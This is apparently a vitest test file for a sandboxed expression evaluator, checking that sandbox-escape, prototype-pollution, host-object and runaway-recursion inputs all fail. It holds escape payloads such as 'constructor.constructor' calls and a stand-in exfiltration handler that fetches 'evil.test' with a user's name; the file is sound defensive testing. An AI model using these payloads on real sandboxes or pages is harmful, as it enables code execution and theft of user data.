import { afterEach, describe, expect, it, vi } from 'vitest';
import { compileExpression } from './compileExpression';
import { MAX_EVALUATION_STEPS, MAX_SYNTAX_NESTING, MAX_TREE_HEIGHT } from './limits';
import { makeMarkupContext } from '../testing/markupContext.fixture';
import { parseExpression } from './parseExpression';
import type { EvaluationContext } from './types';

function evaluate(source: string, context: EvaluationContext = makeMarkupContext()) {
  const compiled = compileExpression(source);
  if (!compiled) throw new Error(`"${source}" did not compile`);
  return compiled.evaluate(context);
}

class Product {
  constructor(public readonly title: string) {}
  get secret(): string {
    return 'inherited';
  }
}

afterEach(() => {
  delete (Object.prototype as Record<string, unknown>).polluted;
});

describe('names outside the context', () => {
  it.each([
    'globalThis',
    'window',
    'self',
    'document',
    'process',
    'require',
    'module',
    'Function',
    'eval',
    'Object',
    'Reflect',
    'constructor',
    "constructor.constructor('x')()",
    "Function('return 1')()",
    'window.location',
  ])('%s fails and reaches nothing', (source) => {
    // A global of the same name would still be shadowed; the context's extra keys are not names either.
    const context = { ...makeMarkupContext(), window: { location: 'here' } } as EvaluationContext;
    expect(evaluate(source, context)).toMatchObject({
      ok: false,
      error: expect.stringMatching(/^Unknown name/),
    });
  });

  it.each([
    'this',
    'this.constructor',
    'new X',
    "new Function('x')",
    'new data.Thing()',
    'typeof data',
    'delete data.user',
    'function () { return 1 }',
    'class A {}',
    "import('x')",
    'void 0',
    "'x' in data",
    'data instanceof Object',
    'data.user.name = 1',
    'x => { data.user }',
  ])('%s does not compile', (source) => {
    expect(compileExpression(source)).toBeUndefined();
  });
});

describe('prototype machinery', () => {
  it.each<[string, unknown]>([
    ['data.__proto__', undefined],
    ['data.prototype', undefined],
    ['data.constructor', undefined],
    ["data['__proto__']", undefined],
    ["data['con' + 'structor']", undefined],
    ['({}).constructor', undefined],
    ['[].constructor', undefined],
    ["'text'.constructor", undefined],
    ['(1).constructor', undefined],
    ['true.constructor', undefined],
    ['setState.constructor', undefined],
    ['setState.prototype', undefined],
    ['(x => x).constructor', undefined],
    ['data.hasOwnProperty', undefined],
    ['data.toString', undefined],
    ['data.items.map', undefined],
    ["'text'.toUpperCase", undefined],
    // Served JSON can carry these as own keys; they read as absent all the same.
    ['data.served.__proto__', undefined],
    ['data.served.constructor', undefined],
    ["data.served['prototype']", undefined],
    ['data.served.plain', 1],
  ])('%s reads as %s', (source, expected) => {
    const served = JSON.parse('{"__proto__": {"x": 1}, "constructor": 2, "prototype": 3, "plain": 1}');
    const context = makeMarkupContext({ data: { product: new Product('Shirt'), items: [], served } });
    expect(evaluate(source, context)).toEqual({ ok: true, value: expected });
  });

  it.each([
    'data.constructor.constructor("return globalThis")()',
    "setState.call(null, 'a', 1)",
    "setState.apply(null, ['a', 1])",
    "setState.bind(null)('a', 1)",
    "({}).constructor.constructor('return process')()",
    "'x'.constructor.fromCharCode(65)",
    'data.__proto__.polluted',
    'data.toString()',
  ])('%s fails without calling anything', (source) => {
    const context = makeMarkupContext();
    expect(evaluate(source, context).ok).toBe(false);
    expect(context.setState).not.toHaveBeenCalled();
  });

  it.each(['{ __proto__: { polluted: 1 } }', "{ '__proto__': 1 }", '{ constructor: 1 }', '{ prototype: 1 }'])(
    'refuses the record key of %s',
    (source) => {
      expect(compileExpression(source)).toBeUndefined();
      expect(({} as Record<string, unknown>).polluted).toBeUndefined();
    },
  );

  it('never converts a record through its shared members', () => {
    const valueOf = vi.fn(() => 1);
    const toString = vi.fn(() => 'x');
    const data = { tricky: Object.create({ valueOf, toString }) };
    for (const source of [
      'data.tricky + 1',
      "data.tricky == 'x'",
      'data.tricky < 2',
      '-data.tricky',
      '+data.tricky',
    ]) {
      expect(evaluate(source, makeMarkupContext({ data })).ok).toBe(false);
    }
    expect(valueOf).not.toHaveBeenCalled();
    expect(toString).not.toHaveBeenCalled();
  });

  it.each<[string, unknown]>([
    ['Function', Function],
    ['eval', globalThis.eval],
    ['AsyncFunction', Object.getPrototypeOf(async () => {}).constructor],
    ['setTimeout', globalThis.setTimeout],
  ])('refuses to call %s even when the scope holds it', (_name, fn) => {
    const context = makeMarkupContext({ data: { fn } });
    expect(evaluate("data.fn('1 + 1')", context)).toEqual({
      ok: false,
      error: 'This function cannot be called',
    });
  });

  it('calls a scope function with its record as receiver and nothing else', () => {
    const record = {
      count: 3,
      read(this: unknown) {
        return this;
      },
    };
    const context = makeMarkupContext({ data: { record, bare: record.read } });
    expect(evaluate('data.record.read()', context)).toEqual({ ok: true, value: record });
    expect(evaluate('(f => f())(data.bare)', context)).toEqual({ ok: true, value: undefined });
  });
});

describe('host objects', () => {
  // What a press hands a handler on the web: an event whose `view` is the window.
  const hostEvent = () => {
    const assign = vi.fn();
    const view = { location: { assign }, fetch: vi.fn(), open: vi.fn(), alert: vi.fn() };
    class PressEvent {
      constructor(readonly view: unknown) {}
      readonly nativeEvent = { view };
    }
    return { event: new PressEvent(Object.setPrototypeOf(view, { window: true })), view, assign };
  };

  it.each([
    "(e) => e.view.location.assign('javascript:alert(1)')",
    "(e) => e.view.fetch('https://evil.test/?' + data.user.name)",
    "(e) => e.view.open('https://evil.test/')",
    "(e) => e.view.alert('x')",
    "(e) => e.nativeEvent.view.alert('x')",
    "(e) => e['view']['alert']('x')",
    "(e) => $.set('got', e)",
  ])('a markup handler %s called with a press event reaches nothing of the host', (source) => {
    const context = makeMarkupContext();
    const handler = evaluate(source, context);
    expect(handler.ok).toBe(true);
    const { event, view, assign } = hostEvent();
    expect(() => (handler as { value: (e: unknown) => unknown }).value(event)).not.toThrow();
    expect(assign).not.toHaveBeenCalled();
    for (const fn of [view.fetch, view.open, view.alert]) expect(fn).not.toHaveBeenCalled();
    // The event itself arrives as absent: it is no plain data.
    for (const [, value] of context.setState.mock.calls) expect(value).toBeUndefined();
  });

  it('hands a handler the plain data a component gives it, copied', () => {
    const context = makeMarkupContext();
    const handler = evaluate("(text, info) => $.set('v', [text, info])", context);
    const info = { n: 1, list: [1, { a: 'b' }], el: document.createElement('div'), fn: () => 1 };
    (handler as { value: (...args: unknown[]) => unknown }).value('typed', info);
    expect(context.setState).toHaveBeenCalledWith('v', [
      'typed',
      { n: 1, list: [1, { a: 'b' }], el: undefined, fn: undefined },
    ]);
  });

  class Product {
    constructor(readonly title: string) {}
    get secret(): string {
      return 'inherited';
    }
  }

  it.each<[string, Record<string, unknown>]>([
    ['data.win.location', { win: window }],
    ['data.doc.cookie', { doc: document }],
    ['data.node.ownerDocument', { node: document.createElement('div') }],
    ['data.product.title', { product: new Product('Shirt') }],
    ['data.product.secret', { product: new Product('Shirt') }],
    ['data.map.size', { map: new Map([[1, 2]]) }],
    ['data.date.getTime', { date: new Date(0) }],
    ['setState.call', {}],
    ['setState.name', {}],
    ['(x => x).length', {}],
  ])('%s cannot be read: only texts, lists and plain records have readable members', (source, data) => {
    expect(evaluate(source, makeMarkupContext({ data })).ok).toBe(false);
  });

  it('reads no getter of a plain record', () => {
    const get = vi.fn(() => 'computed');
    const data = { record: Object.defineProperty({ plain: 1 }, 'computed', { get, enumerable: true }) };
    expect(evaluate('data.record.computed', makeMarkupContext({ data }))).toEqual({
      ok: true,
      value: undefined,
    });
    expect(evaluate('data.record.plain', makeMarkupContext({ data }))).toEqual({ ok: true, value: 1 });
    expect(get).not.toHaveBeenCalled();
  });

  it('still reads records without a prototype and lists that carry members', () => {
    const bare = Object.assign(Object.create(null) as Record<string, unknown>, { a: 1 });
    const list = Object.assign([1, 2], { hasMore: true });
    const context = makeMarkupContext({ data: { bare, list } });
    expect(evaluate('[data.bare.a, data.list.hasMore, data.list[1], data.list.length]', context)).toEqual({
      ok: true,
      value: [1, true, 2, 2],
    });
  });
});

describe('bounded work', () => {
  it.each<[string, string]>([
    ['nested parentheses', '('.repeat(100_000) + '1' + ')'.repeat(100_000)],
    ['nested lists', '['.repeat(100_000) + ']'.repeat(100_000)],
    ['nested records', '{a:'.repeat(50_000) + '1' + '}'.repeat(50_000)],
    ['a unary chain', '!'.repeat(100_000) + 'true'],
    ['a long sum', '1' + '+1'.repeat(100_000)],
    ['a long member chain', 'data' + '.a'.repeat(100_000)],
    ['a long call chain', 'setState' + '()'.repeat(100_000)],
    ['nested arrows', 'x=>'.repeat(100_000) + '1'],
    ['nested conditionals', 'true?'.repeat(50_000) + '1' + ':0'.repeat(50_000)],
    ['an overlong sum just past the height', '1' + '+1'.repeat(MAX_TREE_HEIGHT)],
  ])('%s fails to compile without throwing', (_name, source) => {
    // The parser's own bound stops it, not a caught stack overflow.
    expect(() => parseExpression(source)).toThrow(/nests too deeply/);
    expect(compileExpression(source)).toBeUndefined();
  });

  it('still compiles ordinary nesting and long flat lists', () => {
    const depth = Math.floor(MAX_SYNTAX_NESTING / 4);
    expect(evaluate('('.repeat(depth) + '1' + ')'.repeat(depth))).toEqual({ ok: true, value: 1 });
    expect(evaluate('1' + '+1'.repeat(MAX_TREE_HEIGHT - 2))).toEqual({
      ok: true,
      value: MAX_TREE_HEIGHT - 1,
    });
    const list = evaluate(`[${'1,'.repeat(50_000)}]`);
    expect(list.ok && (list.value as unknown[]).length).toBe(50_000);
  });

  it('stops a flat expression that takes too many steps', () => {
    expect(evaluate(`[${'1,'.repeat(MAX_EVALUATION_STEPS)}]`)).toEqual({
      ok: false,
      error: 'The expression takes too long',
    });
  });

  it.each<[string, string]>([
    ['endless self-application', '(f => f(f))(f => f(f))'],
    ['exponential recursion', '(f => f(f))(f => f(f) + f(f))'],
    ['recursion through a scope function', 'data.apply(f => data.apply(f))'],
  ])('%s fails cleanly', (_name, source) => {
    const context = makeMarkupContext({ data: { apply: (fn: (f: unknown) => unknown) => fn(fn) } });
    const started = Date.now();
    expect(evaluate(source, context)).toMatchObject({
      ok: false,
      error: expect.stringMatching(/too deeply|too long/),
    });
    expect(Date.now() - started).toBeLessThan(2_000);
  });

  it('gives a pressed function its own budget and swallows its runaway', () => {
    const press = evaluate('() => (f => f(f))(f => f(f))');
    expect(press.ok).toBe(true);
    expect((press as { value: () => unknown }).value()).toBeUndefined();
  });
});
